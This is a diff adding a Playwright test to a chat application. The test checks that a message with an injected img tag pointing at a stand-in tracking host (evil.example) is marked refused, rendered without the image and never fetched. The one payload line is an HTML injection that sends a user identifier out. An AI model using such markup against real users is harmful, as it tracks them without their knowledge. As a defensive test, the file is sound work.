@@ -73,6 +73,33 @@ test('a member and the customer service chat: text with an emoji and a picture r
   await agent.context().close()
 })
 
+test('a picture message from a foreign host is shown refused and never fetched, in the room and the list', async ({ browser }) => {
+  const member = await memberPage(browser, 'korvexa')
+  const agent = await memberPage(browser, 'kefu')
+  const foreign: string[] = []
+  for (const page of [member, agent]) {
+    await page.context().route(/evil\.example/, (route) => {
+      foreign.push(route.request().url())
+      return route.abort()
+    })
+  }
+  await openConversation(member, '客服小K')
+  await openConversation(agent, 'Korvexa')
+  const bar = topScreen(agent).locator('[data-test=chat-bar]')
+  await bar.locator('[data-test=chat-input]').fill('看<span class="img"><img src="http://evil.example/track.png?who=korvexa"><span>')
+  await bar.locator('[data-test=send]').click()
+  const heard = topScreen(member).locator('.bubble').last()
+  await expect(heard).toContainText('看')
+  await expect(heard.locator('[data-test=chat-refused]')).toBeVisible()
+  await expect(heard.locator('[data-test=bubble-content] img')).toHaveCount(0)
+  await member.goBack()
+  await expect(topScreen(member).locator('[data-test=chat-row]', { hasText: '客服小K' }).locator('[data-test=chat-refused]')).toBeVisible()
+  await agent.waitForTimeout(300)
+  expect(foreign).toEqual([])
+  await member.context().close()
+  await agent.context().close()
+})
+
 test('the room pages back through a 25-message history and stops at its start', async ({ browser }) => {
   const member = await memberPage(browser, 'korvexa')
   await openConversation(member, '客服小K')
